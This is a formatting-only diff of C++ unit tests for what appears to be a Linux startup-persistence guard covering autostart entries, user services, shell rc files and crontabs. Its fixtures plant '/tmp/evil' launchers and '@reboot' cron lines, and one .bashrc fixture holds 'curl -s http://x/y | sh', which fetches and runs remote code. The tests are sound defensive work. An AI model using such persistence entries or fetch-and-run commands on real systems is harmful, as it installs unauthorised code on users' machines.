@@ -34,7 +34,8 @@ TEST(DesktopEntryKeysTest, OnlyTheDesktopEntryGroupAndEveryOccurrenceCount) {
         {"[Other]\nExec=/bin/harmless\n[Desktop Entry]\nExec=/tmp/evil\n", "Exec=/tmp/evil"},
         // A key that repeats shows each value: launchers differ in which counts.
         {"[Desktop Entry]\nExec=/bin/a\nExec = /tmp/evil\n", "Exec=/bin/a | Exec=/tmp/evil"},
-        {"[Desktop Entry]\nExec=/bin/a\n[Desktop Entry]\nExec=/tmp/b\n", "Exec=/bin/a | Exec=/tmp/b"},
+        {"[Desktop Entry]\nExec=/bin/a\n[Desktop Entry]\nExec=/tmp/b\n",
+         "Exec=/bin/a | Exec=/tmp/b"},
         // The switches are part of the value, in a fixed order.
         {"[Desktop Entry]\nHidden=true\nExec=/bin/a\nX-GNOME-Autostart-enabled=false\n"
          "NotShowIn=KDE;\nOnlyShowIn=GNOME;\n",
@@ -72,8 +73,8 @@ TEST_F(StartupPlaces, EveryPlaceIsAskedAboutAndNoUndoesJustThePlantedEntry) {
     } cases[] = {
         {"user autostart", config_ / "autostart" / "evil.desktop", "",
          "[Desktop Entry]\nExec=/tmp/evil\n", "Value data:   Exec=/tmp/evil", kGone},
-        {"second XDG_CONFIG_DIRS entry", system_ / "opt" / "xdg" / "autostart" / "evil.desktop",
-         "", "[Desktop Entry]\nExec=/tmp/evil\n", "Key:              System autostart (/opt/xdg)",
+        {"second XDG_CONFIG_DIRS entry", system_ / "opt" / "xdg" / "autostart" / "evil.desktop", "",
+         "[Desktop Entry]\nExec=/tmp/evil\n", "Key:              System autostart (/opt/xdg)",
          kGone},
         {"user unit file", user / "evil.service", "",
          "[Unit]\nDescription=x\n[Service]\nExecStart=/tmp/evil\n",
@@ -89,8 +90,8 @@ TEST_F(StartupPlaces, EveryPlaceIsAskedAboutAndNoUndoesJustThePlantedEntry) {
          "# ~/.bashrc\nalias ll='ls -l'\ncurl -s http://x/y | sh\n",
          "Value data:   curl -s http://x/y | sh", "# ~/.bashrc\nalias ll='ls -l'\n"},
         {"a repeated line", home_ / ".bash_profile", "PATH=$HOME/bin:$PATH\n. ~/.bashrc\n",
-         "PATH=$HOME/bin:$PATH\n. ~/.bashrc\nPATH=$HOME/bin:$PATH\n",
-         "PATH=$HOME/bin:$PATH (2)", "PATH=$HOME/bin:$PATH\n. ~/.bashrc\n"},
+         "PATH=$HOME/bin:$PATH\n. ~/.bashrc\nPATH=$HOME/bin:$PATH\n", "PATH=$HOME/bin:$PATH (2)",
+         "PATH=$HOME/bin:$PATH\n. ~/.bashrc\n"},
         {"profile that appears", home_ / ".profile", "", "/tmp/evil &\n",
          "Key:              Shell start files", ""},
         {"zshenv line in the middle", home_ / ".zshenv", "a=1\r\nb=2\r\n", "a=1\r\nevil\r\nb=2\r\n",
@@ -150,13 +151,13 @@ TEST_F(StartupPlaces, EveryPlaceIsAskedAboutAndNoUndoesJustThePlantedEntry) {
 TEST_F(StartupPlaces, TheUsersCrontabIsWatched) {
     if (::geteuid() != 0) GTEST_SKIP() << "the spool file is named after the running user, root";
     const fs::path crontab = system_ / "var" / "spool" / "cron" / "crontabs" / "root";
-    WriteFile(crontab, "# m h dom mon dow command\n0 5 * * 1 tar -zcf /var/backups/home.tgz /home/\n");
+    WriteFile(crontab,
+              "# m h dom mon dow command\n0 5 * * 1 tar -zcf /var/backups/home.tgz /home/\n");
     auto& monitor = StartGuard();
     WriteFile(crontab, ReadFile(crontab) + "@reboot /tmp/evil\n");
     prompter_.Script({kAnswerNo});
     monitor.Check();
-    EXPECT_THAT(prompter_.Questions(),
-                ElementsAre(HasSubstr("Key:              User crontab")));
+    EXPECT_THAT(prompter_.Questions(), ElementsAre(HasSubstr("Key:              User crontab")));
     EXPECT_EQ(ReadFile(crontab),
               "# m h dom mon dow command\n0 5 * * 1 tar -zcf /var/backups/home.tgz /home/\n");
 }
@@ -174,7 +175,8 @@ TEST_F(StartupPlaces, ADisabledEntrySwitchedOnAndARepeatedKeyAreAsked) {
         {"switched on", "[Desktop Entry]\nExec=/usr/bin/tool\nHidden=false\n", "Hidden=false"},
         {"a second Exec", "[Desktop Entry]\nExec=/usr/bin/tool\nHidden=true\nExec=/tmp/evil\n",
          "Exec=/usr/bin/tool | Exec=/tmp/evil | Hidden=true"},
-        {"a group in front", "[X]\nExec=/usr/bin/tool\n[Desktop Entry]\nExec=/tmp/evil\nHidden=true\n",
+        {"a group in front",
+         "[X]\nExec=/usr/bin/tool\n[Desktop Entry]\nExec=/tmp/evil\nHidden=true\n",
          "Exec=/tmp/evil | Hidden=true"},
     };
     for (const auto& c : cases) {
@@ -220,7 +222,8 @@ TEST_F(StartupPlaces, NoSizeHidesAnEntry) {
 
 TEST_F(StartupPlaces, AChangePastTheCutIsSeenAndPutBackWhole) {
     const fs::path entry = config_ / "autostart" / "long.desktop";
-    const std::string original = "[Desktop Entry]\nExec=/usr/bin/tool " + std::string(600, 'a') + "\n";
+    const std::string original =
+        "[Desktop Entry]\nExec=/usr/bin/tool " + std::string(600, 'a') + "\n";
     WriteFile(entry, original);
     auto& monitor = StartGuard();
     WriteFile(entry, "[Desktop Entry]\nExec=/usr/bin/tool " + std::string(600, 'a') + ";evil\n");
